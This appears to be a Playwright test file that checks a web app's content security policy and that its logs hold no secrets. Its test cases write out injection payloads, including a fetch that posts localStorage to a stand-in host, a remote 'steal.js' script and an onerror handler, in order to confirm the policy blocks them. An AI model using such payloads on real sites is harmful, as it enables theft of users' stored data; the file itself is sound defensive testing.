import type { Page } from '@playwright/test';
import { expect, logIn, test, type PageWatch } from './fixtures';

// A host the policy does not name; the test answers for it, so that a request let through would be seen.
const ELSEWHERE = 'http://elsewhere.example';

/** What reached the stand-in host, and whether a script of its ran in the page. */
async function standInHost(page: Page) {
  const asked: string[] = [];
  await page.context().route(`${ELSEWHERE}/**`, (route) => {
    asked.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__stolen = localStorage.length;' });
  });
  return asked;
}

const escaped = (text: string) => text.replace(/[.?*+^$()[\]{}|\\/]/g, '\\$&');

/** Waits until a refusal of the policy matches, as the page's event or the console's line tells it. */
async function refusal(watch: PageWatch, matching: RegExp) {
  const refused: string[] = [];
  await expect(async () => {
    refused.push(...(await watch.takeViolations()));
    expect(refused).toContainEqual(expect.stringMatching(matching));
  }).toPass({ timeout: 7000 });
}

test.describe('the content policy', () => {
  test.beforeEach(async ({ page }) => {
    await page.goto('/login');
    await expect(page.getByRole('button', { name: 'Se connecter' })).toBeVisible();
  });

  const attempts: { case: string; directive: string; blocked: string; attempt: (elsewhere: string) => void }[] = [
    {
      case: 'a script from another host',
      directive: 'script-src-elem',
      blocked: `${ELSEWHERE}/steal.js`,
      attempt: (elsewhere) => document.head.append(Object.assign(document.createElement('script'), { src: `${elsewhere}/steal.js` })),
    },
    {
      case: 'an inline script',
      directive: 'script-src-elem',
      blocked: 'inline',
      attempt: () => document.head.append(Object.assign(document.createElement('script'), { textContent: 'window.__stolen = localStorage.length;' })),
    },
    {
      case: 'an event handler in injected markup',
      directive: 'script-src-attr',
      blocked: 'inline',
      attempt: () => document.body.insertAdjacentHTML('beforeend', '<img alt="" src="data:," onerror="window.__stolen = localStorage.length">'),
    },
    {
      case: 'a request to another host',
      directive: 'connect-src',
      blocked: `${ELSEWHERE}/collect`,
      attempt: (elsewhere) => void fetch(`${elsewhere}/collect`, { method: 'POST', body: JSON.stringify(localStorage) }).catch(() => undefined),
    },
    {
      case: 'a frame of another host',
      directive: 'frame-src',
      // A refusal names another site's origin only.
      blocked: ELSEWHERE,
      attempt: (elsewhere) => document.body.append(Object.assign(document.createElement('iframe'), { src: `${elsewhere}/login` })),
    },
    {
      case: 'a plugin object',
      directive: 'object-src',
      blocked: ELSEWHERE,
      attempt: (elsewhere) => document.body.append(Object.assign(document.createElement('object'), { data: `${elsewhere}/plugin.swf` })),
    },
    {
      case: 'a base address of another host',
      directive: 'base-uri',
      blocked: ELSEWHERE,
      attempt: (elsewhere) => document.head.append(Object.assign(document.createElement('base'), { href: `${elsewhere}/` })),
    },
  ];

  for (const { case: name, directive, blocked, attempt } of attempts) {
    test(`refuses ${name}: nothing reaches the host, nothing runs`, async ({ page, pageWatch }) => {
      const asked = await standInHost(page);
      await page.evaluate(attempt, ELSEWHERE);
      await refusal(pageWatch, new RegExp(`^${directive} refused ${escaped(blocked)}`));
      expect(asked).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as { __stolen?: number }).__stolen)).toBeUndefined();
    });
  }

  test('the same script runs once the policy is set aside: the refusal above is the policy', async ({ browser, baseURL }) => {
    const context = await browser.newContext({ baseURL, bypassCSP: true });
    try {
      const page = await context.newPage();
      await standInHost(page);
      await page.goto('/login');
      await page.evaluate(attempts[0].attempt, ELSEWHERE);
      await expect.poll(() => page.evaluate(() => (window as unknown as { __stolen?: number }).__stolen)).toBeDefined();
    } finally {
      await context.close();
    }
  });

  test('no page of another site can frame the app; a page of the sandbox without the policy can be', async ({ page, pageWatch, baseURL }) => {
    // Another site on the same machine, served as it is (a public one may not frame a local address at all).
    await page.goto(`${baseURL!.replace('127.0.0.1', 'localhost')}/500.html`);
    await page.evaluate((app) => {
      document.body.insertAdjacentHTML('beforeend', `<iframe title="app" src="${app}/login"></iframe><iframe title="probe" src="${app}/500.html"></iframe>`);
    }, baseURL!);
    await expect(page.frameLocator('iframe[title="probe"]').getByText('OK')).toBeVisible();
    // Told in the console of the page that tried: the framed page's own events never start.
    await refusal(pageWatch, new RegExp(`^Framing '${escaped(baseURL!)}/' violates .*"frame-ancestors 'none'"`));
    await expect(page.frameLocator('iframe[title="app"]').getByRole('button', { name: 'Se connecter' })).toHaveCount(0);
  });
});

test.describe('logs without secrets', () => {
  test('a registration the server refuses is written as its request and message, without the token it carried', async ({ page, context, baseURL }) => {
    await context.grantPermissions(['notifications'], { origin: baseURL });
    await page.context().route('**/installations', (route) => route.fulfill({ status: 500, contentType: 'application/json', body: '{"error":"boom"}' }));
    const lines: string[] = [];
    page.on('console', (message) => lines.push(message.text()));
    await page.goto('/login');
    await logIn(page);
    await expect(page.getByRole('heading', { name: 'Au Plus Vite' })).toBeVisible();
    // Started again with the kept session, the tablet registers at once.
    await page.reload();
    await expect.poll(() => lines).toContain('POST /installations 500 : Request failed with status code 500');
    // The suite's own check (every console line, every argument in full) then finds no token there.
  });
});
